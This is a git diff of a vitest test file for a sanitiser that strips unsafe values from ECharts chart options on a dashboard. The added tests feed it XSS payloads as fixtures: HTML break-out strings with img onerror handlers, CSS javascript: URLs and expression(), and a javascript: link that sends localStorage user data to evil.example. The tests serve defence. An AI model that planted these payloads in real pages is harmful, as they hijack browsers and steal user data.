@@ -1,7 +1,7 @@
 import { describe, expect, test } from 'vitest'
 import { loadSandbox } from './dataFilter'
 import { withSandboxedFunctions } from './chartBridge'
-import { copyWithTextTooltips, tooltipText } from './chartText'
+import { safeChartOption, tooltipText } from './chartText'
 import type { Option, Row } from './chartUtils'
 import { MAP_SETUPS } from './maps/mapSetups'
 import { ROUND_SETUPS } from './roundSetups'
@@ -13,7 +13,7 @@ const SHOWN = '&lt;img src=x onerror=&quot;window.__hit=1&quot;&gt;'
 type Formatter = (params: unknown, ticket?: unknown, callback?: unknown) => string
 
 function tooltipOf(option: Option): Formatter {
-  const safe = copyWithTextTooltips(option)
+  const safe = safeChartOption(option)
   return safe.tooltip.formatter as Formatter
 }
 
@@ -45,7 +45,7 @@ describe('every tooltip shows names and values as text', () => {
   })
 
   test('a saved template is escaped; its placeholders stay for ECharts, which escapes their values', () => {
-    expect(copyWithTextTooltips({ tooltip: { formatter: `${HOSTILE}{b}<br>{c}` } }).tooltip.formatter).toBe(`${SHOWN}{b}<br/>{c}`)
+    expect(safeChartOption({ tooltip: { formatter: `${HOSTILE}{b}<br>{c}` } }).tooltip.formatter).toBe(`${SHOWN}{b}<br/>{c}`)
   })
 
   test('tooltips at every depth and in lists are text; the option given is not changed', () => {
@@ -55,7 +55,7 @@ describe('every tooltip shows names and values as text', () => {
       legend: { tooltip: { show: true, formatter: HOSTILE } },
       series: [{ tooltip: { formatter: own }, data: [{ name: 'x', tooltip: { formatter: HOSTILE } }] }],
     }
-    const safe = copyWithTextTooltips(option)
+    const safe = safeChartOption(option)
     expect(safe.tooltip[0].formatter({ name: HOSTILE })).toBe(SHOWN)
     expect(safe.legend.tooltip).toEqual({ show: true, formatter: SHOWN })
     expect(safe.series[0].tooltip.formatter({ name: HOSTILE })).toBe(SHOWN)
@@ -108,5 +108,80 @@ describe("a saved option's function texts on the dashboard", () => {
     expect(formatter({ name: '甲' })).toBe('甲')
     expect(formatter({ stop: true })).toBe('')
     expect(formatter({ name: '乙' })).toBe('')
+  })
+})
+
+/** An option holding `value` at the path; a number step is a list index. */
+function placed(steps: string[], value: unknown): Option {
+  return steps.reduceRight<unknown>((inner, step) => (/^\d+$/.test(step) ? [inner] : { [step]: inner }), value) as Option
+}
+
+describe('values ECharts writes into HTML or CSS keep only their plain forms', () => {
+  const BREAK_OUT = '#fff;"></div><img src=x onerror="window.__hit=1"><div style="'
+  // [where, key, hostile value]: each is dropped wherever it stands
+  test.each([
+    ['tooltip', 'backgroundColor', BREAK_OUT],
+    ['tooltip', 'borderColor', 'red" onmouseover="x'],
+    ['tooltip', 'shadowColor', 'url(javascript:alert(1))'],
+    ['tooltip', 'padding', '5px;background:url(x)'],
+    ['tooltip', 'extraCssText', 'background:url(https://evil.example/)'],
+    ['tooltip', 'className', '"><img src=x>'],
+    ['tooltip', 'position', 'top;"><img'],
+    ['tooltip', 'borderWidth', '1px" onclick="x'],
+    ['tooltip.textStyle', 'fontFamily', 'a;"><img src=x onerror=alert(1)>'],
+    ['tooltip.textStyle', 'fontSize', '12px;"><img'],
+    ['tooltip.textStyle', 'color', 'rgb(0,0,0);"><img'],
+    ['tooltip.axisPointer.label', 'backgroundColor', BREAK_OUT],
+    ['series.0', 'color', BREAK_OUT],
+    ['series.0.itemStyle', 'borderColor', { type: 'pattern', image: 'javascript:x' }],
+    ['series.0.data.0.itemStyle', 'color', 'expression(alert(1))'],
+  ])('%s.%s', (path, key, hostile) => {
+    const steps = [...path.split('.'), key]
+    const safe = safeChartOption(placed(steps, hostile))
+    const holder = steps.slice(0, -1).reduce<unknown>((at, step) => (at as Record<string, unknown> | undefined)?.[step], safe)
+    expect(holder === undefined || !(key in (holder as object))).toBe(true)
+  })
+
+  test.each([
+    ['#fff'], ['#1f2d3d'], ['#11223344'], ['rgb(1, 2, 3)'], ['rgba(1,2,3,0.5)'], ['hsl(120, 50%, 50%)'], ['transparent'], ['red'],
+  ])('the colour %s is kept', (colour) => {
+    const safe = safeChartOption({ tooltip: { backgroundColor: colour }, series: [{ itemStyle: { color: colour } }] })
+    expect([safe.tooltip.backgroundColor, safe.series[0].itemStyle.color]).toEqual([colour, colour])
+  })
+
+  test('gradients keep their numbers and plain stops; plain sizes, fonts and palettes stay', () => {
+    const gradient = { type: 'linear', x: 0, y: 0, x2: 0, y2: 1, colorStops: [{ offset: 0, color: '#fff' }, { offset: 1, color: 'red;x' }], onclick: 'x' }
+    const safe = safeChartOption({
+      color: ['#c23531', 'bad"', '#2f4554'],
+      series: [{ itemStyle: { color: gradient } }],
+      tooltip: { trigger: 'item', position: 'top', triggerOn: 'mousemove|click', padding: [5, 10], textStyle: { fontFamily: 'Microsoft YaHei, sans-serif', fontSize: 14 }, extraCssText: 'z-index:9' },
+    })
+    expect(safe.color).toEqual(['#c23531', '#2f4554'])
+    expect(safe.series[0].itemStyle.color).toEqual({ type: 'linear', x: 0, y: 0, x2: 0, y2: 1, colorStops: [{ offset: 0, color: '#fff' }] })
+    expect(safe.tooltip).toEqual({ trigger: 'item', position: 'top', triggerOn: 'mousemove|click', padding: [5, 10], textStyle: { fontFamily: 'Microsoft YaHei, sans-serif', fontSize: 14 }, extraCssText: 'z-index:9' })
+  })
+
+  test("what a colour or tooltip function gives passes the same check", () => {
+    const safe = safeChartOption({ series: [{ itemStyle: { color: () => BREAK_OUT } }, { itemStyle: { color: () => '#abc' } }], tooltip: { position: () => [10, 'x"><img'] } })
+    expect(safe.series[0].itemStyle.color()).toBeUndefined()
+    expect(safe.series[1].itemStyle.color()).toBe('#abc')
+    expect(safe.tooltip.position()).toEqual([10])
+  })
+})
+
+describe('links a chart opens on a tap lead only to outside web pages, in a window of their own', () => {
+  test.each([
+    ['javascript:fetch("https://evil.example/?"+localStorage.user)', undefined],
+    ['data:text/html,<script>alert(1)</script>', undefined],
+    ['/pages/mine/mine', undefined],
+    [`${window.location.origin}/#/pages/mine/mine`, undefined],
+    ['  JaVaScRiPt:alert(1)', undefined],
+    ['https://example.org/report', 'https://example.org/report'],
+  ])('%s', (address, kept) => {
+    const safe = safeChartOption({ title: { text: 't', link: address, target: 'self', sublink: address, subtarget: 'self' }, series: [{ type: 'treemap', data: [{ name: 'a', link: address, target: 'self' }] }] })
+    expect(safe.title.link).toBe(kept)
+    expect(safe.title.sublink).toBe(kept)
+    expect(safe.series[0].data[0].link).toBe(kept)
+    if (kept) expect([safe.title.target, safe.title.subtarget, safe.series[0].data[0].target]).toEqual(['blank', 'blank', 'blank'])
   })
 })
